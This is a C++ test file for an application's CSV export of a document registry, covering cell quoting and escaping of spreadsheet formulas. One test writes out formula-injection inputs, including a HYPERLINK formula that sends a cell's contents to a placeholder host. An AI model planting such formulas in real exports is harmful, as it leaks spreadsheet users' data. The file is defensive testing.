#include "app/exportcsv.h"
#include "db/ttable.h"
#include "dialogs/DlgExp1.h"
#include "tests/app/harness.h"
#include "util/__Str.h"

#include <QCheckBox>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLineEdit>
#include <QProcess>
#include <QStandardPaths>

using namespace Qt::StringLiterals;
using namespace velt_test;

namespace {

// Reads a CSV file with Python's csv module, as a spreadsheet user's script would: every row as a
// list of cells. nullopt (with a failure) when Python cannot read it.
std::optional<QList<QStringList>> readWithPython(const QString& path)
{
    const QString python = QStandardPaths::findExecutable(u"python3"_s);
    if (python.isEmpty()) {
        ADD_FAILURE() << "python3 is needed to read the CSV back";
        return std::nullopt;
    }
    QProcess process;
    // newline='' keeps line breaks inside quoted cells as they are, utf-8-sig drops the byte order
    // mark that would otherwise stick to the first header cell, and strict=True turns malformed
    // quoting into an exception and so into a non-zero exit code. The path travels as sys.argv[1],
    // so it needs no escaping inside the script.
    process.start(python, {u"-c"_s,
                           u"import csv, json, sys\n"
                           "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
                           "    print(json.dumps(list(csv.reader(f, strict=True))))\n"_s,
                           path});
    // False also when the process never started or is still running after 30 seconds.
    if (!process.waitForFinished(30000) || process.exitCode() != 0) {
        ADD_FAILURE() << "python3 failed: " << process.readAllStandardError().toStdString();
        return std::nullopt;
    }
    QList<QStringList> rows;
    for (const QJsonValue& row : QJsonDocument::fromJson(process.readAllStandardOutput()).array()) {
        QStringList cells;
        for (const QJsonValue& cell : row.toArray())
            cells << cell.toString();
        rows << cells;
    }
    return rows;
}

QByteArray readAll(const QString& path)
{
    // A failed open does not end the test: the empty result goes back to the caller, whose own
    // checks then fail as well.
    QFile file(path);
    EXPECT_TRUE(file.open(QIODevice::ReadOnly)) << path.toStdString();
    return file.readAll();
}

class ExportCsv : public ScenarioTest
{
protected:
    // Writes the LISTDOC row straight into the table, so the derived columns must be filled here
    // too: the upper-cased copy of the name and the three ids built from the numeric codes. The
    // registration date is at midnight, which is why the export shows it as 01.03.2026 with no
    // time.
    void addDocumentRow(int t, int g, int s, int code, const QString& name, const QString& file)
    {
        insertRow(u"LISTDOC"_s, {{u"CODE"_s, code},
                                 {u"NAMEDOC"_s, name},
                                 {u"NAMEFILE"_s, file},
                                 {u"NETCOMPREG"_s, u"BUH1"_s},
                                 {u"CREATOR"_s, u"Петров"_s},
                                 {u"DATEREG"_s, QDateTime(QDate(2026, 3, 1), QTime(0, 0))},
                                 {u"NAMEDOCFIND"_s, UpperCasedCyr(name)},
                                 {u"CODETOPIC"_s, t},
                                 {u"CODEGROUP"_s, g},
                                 {u"CODESUBGROUP"_s, s},
                                 {u"IDGROUP"_s, MakeGroupId(t, g)},
                                 {u"IDSUBGROUP"_s, MakeSubgroupId(t, g, s)},
                                 {u"IDTHISFULL"_s, MakeDocumentId(t, g, s, code)}});
    }

    void SetUp() override
    {
        ScenarioTest::SetUp();
        // A skip or a fatal failure in the base SetUp only returns from that function; without
        // this check the lines below would go on without a usable scenario.
        if (IsSkipped() || HasFatalFailure())
            return;
        addSection(1, u"Общий"_s);
        addGroup(1, 1, u"Приказы, письма"_s);
        addSubgroup(1, 1, 1, u"Входящие"_s);
        addDocumentRow(1, 1, 1, 1, u"Акт \"сверки\" № 5"_s, u"akt.xls"_s);
        addDocumentRow(1, 1, 1, 2, u"Отчет, годовой"_s, u"otchet.doc"_s);
        addDocumentRow(1, 1, 1, 3, u"Смета; этап 2"_s, u"smeta.xls"_s);
        addDocumentRow(1, 1, 1, 4, u"Письмо\nвторая строка"_s, u"pismo.txt"_s);
        addSubgroup(1, 1, 2, u"Исходящие"_s);
        // Code 7 leaves a gap after 4, so the group export can show that its number column carries
        // the document's code: a running count would give 5.
        addDocumentRow(1, 1, 2, 7, u"Ответ"_s, u"otvet.doc"_s);
        // The ini file and the user have to be in place before startAs. The two start ids select
        // subgroup 1 of group 1, the one whose four documents N43 exports.
        writeIni(QByteArray("[SELF]\r\nNameComp=BUH1\r\n[WORK]\r\nCodeTopStart=1\r\nidGrpStart=") +
                 MakeGroupId(1, 1).toLatin1() + "\r\nidSGrpStart=" + MakeSubgroupId(1, 1, 1).toLatin1() + "\r\n");
        addUser(u"Петров"_s, u"pw"_s, 0);
        startAs(u"Петров"_s, u"pw"_s);
        prompter.clearRecord();
    }

    // The folder name is appended without a slash, so programFolder() has to end with one. mkpath
    // also succeeds when the folder already exists.
    QString target(const QString& name)
    {
        const QString folder = programFolder() + u"out/"_s;
        EXPECT_TRUE(QDir().mkpath(folder));
        return folder + name;
    }

    // Runs one whole export with the given menu action. An empty fill accepts the options dialog
    // with the settings it opens with; otherwise fill changes them first. The final check requires
    // CSV to be the last type offered in the save dialog.
    void exportCsv(const QString& action, const QString& path, const std::function<void(TDlgSelForExp1&)>& fill)
    {
        prompter.expectSaveFileOfType(path, kCsvFileType);
        prompter.expectDialog(u"DlgSelForExp1"_s, [fill](QDialog& dialog) {
            // The cast is unchecked and relies on the dialog name expected above belonging to this
            // class.
            auto& options = static_cast<TDlgSelForExp1&>(dialog);
            if (fill)
                fill(options);
            return int(QDialog::Accepted);
        });
        prompter.expectMessage(u"Готово !!!"_s);
        triggerAction(action);
        prompter.verifyAllAnswered();
        EXPECT_TRUE(prompter.lastSaveFilter().endsWith(u";;CSV (*.csv)"_s)) << prompter.lastSaveFilter().toStdString();
    }
};

TEST_F(ExportCsv, SubgroupWithQuoteCommaSemicolonAndNewlineReadsBackToTheSameCells)
{
    const QString path = target(u"список.csv"_s);
    exportCsv(u"N43"_s, path, [](TDlgSelForExp1& options) {
        options.CheckBox3->setChecked(true);
        // A width that would cut the names and a sum over the fixed-width limit: neither counts here.
        options.Edit2->setText(u"5"_s);
        options.Edit3->setText(u"230"_s);
    });
    const QByteArray bytes = readAll(path);
    EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF")) << "a UTF-8 byte order mark for spreadsheets";
    EXPECT_TRUE(bytes.endsWith("\r\n"));
    const auto rows = readWithPython(path);
    // Stops here when Python could not read the file, since the optional is dereferenced below.
    ASSERT_TRUE(rows);
    // The titles of section, group and subgroup take six leading cells, repeated in every row, and
    // the document's own cells follow. The file name column is there because CheckBox3 was
    // checked.
    const QList<QStringList> expected{{u"Код раздела"_s, u"Раздел"_s, u"Код группы"_s, u"Группа"_s, u"Код подгруппы"_s,
                                       u"Подгруппа"_s, u"Nп/п"_s, u"Имя Документа"_s, u"Имя файла документа"_s,
                                       u"Компьютер"_s},
                                      {u"1"_s, u"Общий"_s, u"1"_s, u"Приказы, письма"_s, u"1"_s, u"Входящие"_s, u"1"_s,
                                       u"Акт \"сверки\" № 5"_s, u"akt.xls"_s, u"BUH1"_s},
                                      {u"1"_s, u"Общий"_s, u"1"_s, u"Приказы, письма"_s, u"1"_s, u"Входящие"_s, u"2"_s,
                                       u"Отчет, годовой"_s, u"otchet.doc"_s, u"BUH1"_s},
                                      {u"1"_s, u"Общий"_s, u"1"_s, u"Приказы, письма"_s, u"1"_s, u"Входящие"_s, u"3"_s,
                                       u"Смета; этап 2"_s, u"smeta.xls"_s, u"BUH1"_s},
                                      {u"1"_s, u"Общий"_s, u"1"_s, u"Приказы, письма"_s, u"1"_s, u"Входящие"_s, u"4"_s,
                                       u"Письмо\nвторая строка"_s, u"pismo.txt"_s, u"BUH1"_s}};
    EXPECT_EQ(*rows, expected);
}

TEST_F(ExportCsv, GroupWithoutTitlesHasOneHeaderAndEveryDocumentOfItsSubgroups)
{
    const QString path = target(u"группа.csv"_s);
    exportCsv(u"N44"_s, path, [](TDlgSelForExp1& options) {
        // Clearing these two boxes removes the title cells and the computer column; CheckBox6 adds
        // the registration date.
        options.CheckBox1->setChecked(false);
        options.CheckBox4->setChecked(false);
        options.CheckBox6->setChecked(true);
    });
    const auto rows = readWithPython(path);
    ASSERT_TRUE(rows);
    // One header serves both subgroups: the row with code 7 comes from the second one and follows
    // directly on the first one's last row.
    const QList<QStringList> expected{
        {u"Nп/п"_s, u"Имя Документа"_s, u"ДатаРег."_s},        {u"1"_s, u"Акт \"сверки\" № 5"_s, u"01.03.2026"_s},
        {u"2"_s, u"Отчет, годовой"_s, u"01.03.2026"_s},        {u"3"_s, u"Смета; этап 2"_s, u"01.03.2026"_s},
        {u"4"_s, u"Письмо\nвторая строка"_s, u"01.03.2026"_s}, {u"7"_s, u"Ответ"_s, u"01.03.2026"_s}};
    EXPECT_EQ(*rows, expected);
}

TEST_F(ExportCsv, TheOtherFileTypesStillWriteTheFixedWidthText)
{
    const QString path = target(u"список.txt"_s);
    prompter.expectSaveFileOfType(path, u"Текстовые файлы (*.TXT)"_s);
    prompter.expectDialog(u"DlgSelForExp1"_s, [](QDialog&) { return int(QDialog::Accepted); });
    prompter.expectMessage(u"Готово !!!"_s);
    triggerAction(u"N43"_s);
    prompter.verifyAllAnswered();
    const QByteArray bytes = readAll(path);
    EXPECT_TRUE(bytes.startsWith("\xD0\xE0\xE7\xE4\xE5\xEB")) << "Раздел in Windows-1251";
    // Five blanks and the digit: the number column is six characters wide.
    EXPECT_TRUE(bytes.contains("     1|")) << "the padded row number and the separator";
    EXPECT_FALSE(bytes.startsWith("\xEF\xBB\xBF"));
}

// Values a spreadsheet would run as formulas are read back as text with a single quote in front;
// the fixed-width text of the same rows keeps them as they are.
TEST_F(ExportCsv, CellsThatASpreadsheetWouldRunAsFormulasAreWrittenAsText)
{
    addDocumentRow(1, 1, 2, 8, u"=HYPERLINK(\"http://x.example/?\"&A1,\"Отчет\")"_s, u"-2+3.doc"_s);
    addDocumentRow(1, 1, 2, 9, u"  @SUM(1+1)"_s, u"+7.xls"_s);
    addDocumentRow(1, 1, 2, 10, u"\t=1+2"_s, u"\r=1+2"_s);
    addDocumentRow(1, 1, 2, 11, u"Итог =1+2, минус -3"_s, u"a-b@c.doc"_s);
    form().TableSGrp->next();
    ASSERT_EQ(form().TableSGrp->fieldByName(u"CODE"_s).asInteger(), 2);
    const auto fileNames = [](TDlgSelForExp1& options) {
        options.CheckBox1->setChecked(false);
        options.CheckBox3->setChecked(true);
        options.CheckBox4->setChecked(false);
    };
    const QString path = target(u"формулы.csv"_s);
    exportCsv(u"N43"_s, path, fileNames);
    const auto rows = readWithPython(path);
    ASSERT_TRUE(rows);
    const QList<QStringList> expected{{u"Nп/п"_s, u"Имя Документа"_s, u"Имя файла документа"_s},
                                      {u"7"_s, u"Ответ"_s, u"otvet.doc"_s},
                                      {u"8"_s, u"'=HYPERLINK(\"http://x.example/?\"&A1,\"Отчет\")"_s, u"'-2+3.doc"_s},
                                      {u"9"_s, u"'@SUM(1+1)"_s, u"'+7.xls"_s},
                                      {u"10"_s, u"'\t=1+2"_s, u"'\r=1+2"_s},
                                      {u"11"_s, u"Итог =1+2, минус -3"_s, u"a-b@c.doc"_s}};
    EXPECT_EQ(*rows, expected);

    const QString text = target(u"формулы.txt"_s);
    prompter.expectSaveFile(text);
    prompter.expectDialog(u"DlgSelForExp1"_s, [&fileNames](QDialog& dialog) {
        fileNames(static_cast<TDlgSelForExp1&>(dialog));
        return int(QDialog::Accepted);
    });
    prompter.expectMessage(u"Готово !!!"_s);
    triggerAction(u"N43"_s);
    prompter.verifyAllAnswered();
    const QByteArray bytes = readAll(text);
    EXPECT_TRUE(bytes.contains(" -2+3.doc|")) << bytes.toStdString();
    EXPECT_TRUE(bytes.contains("=HYPERLINK(")) << bytes.toStdString();
    EXPECT_FALSE(bytes.contains('\'')) << "no quote in the fixed-width text";
}

TEST(CsvField, AFormulaStartIsQuotedAsText)
{
    const std::vector<std::pair<QString, QString>> cases{
        {u"=1+2"_s, u"\"'=1+2\""_s},
        {u"+7"_s, u"\"'+7\""_s},
        {u"-5"_s, u"\"'-5\""_s},
        {u"@SUM(A1)"_s, u"\"'@SUM(A1)\""_s},
        {u"\t=1"_s, u"\"'\t=1\""_s},
        {u"\r=1"_s, u"\"'\r=1\""_s},
        {u"=A1&\"x\""_s, u"\"'=A1&\"\"x\"\"\""_s},
        {u"a=b-c+d@e"_s, u"a=b-c+d@e"_s},
        {u"'=1"_s, u"'=1"_s},
        {u"\n=1"_s, u"\"\n=1\""_s},
    };
    for (const auto& [value, field] : cases)
        EXPECT_EQ(CsvField(value), field) << value.toStdString();
}

// A field is quoted when it holds a comma, a semicolon, a quote or a line break character, or has
// blanks at its ends; an empty value stays empty. Quotes inside are doubled, so the 8 characters
// of say "hi" become 12: two more for the doubling and two for the enclosing pair.
TEST(CsvField, QuotesOnlyWhatNeedsIt)
{
    const std::vector<std::pair<QString, QString>> cases{
        {u"Акт"_s, u"Акт"_s},
        {QString(), QString()},
        {u"a,b"_s, u"\"a,b\""_s},
        {u"a;b"_s, u"\"a;b\""_s},
        {u"say \"hi\""_s, u"\"say \"\"hi\"\"\""_s},
        {u"two\nlines"_s, u"\"two\nlines\""_s},
        {u"cr\rhere"_s, u"\"cr\rhere\""_s},
        {u" padded "_s, u"\" padded \""_s},
    };
    for (const auto& [value, field] : cases)
        EXPECT_EQ(CsvField(value), field) << value.toStdString();
}

} // namespace
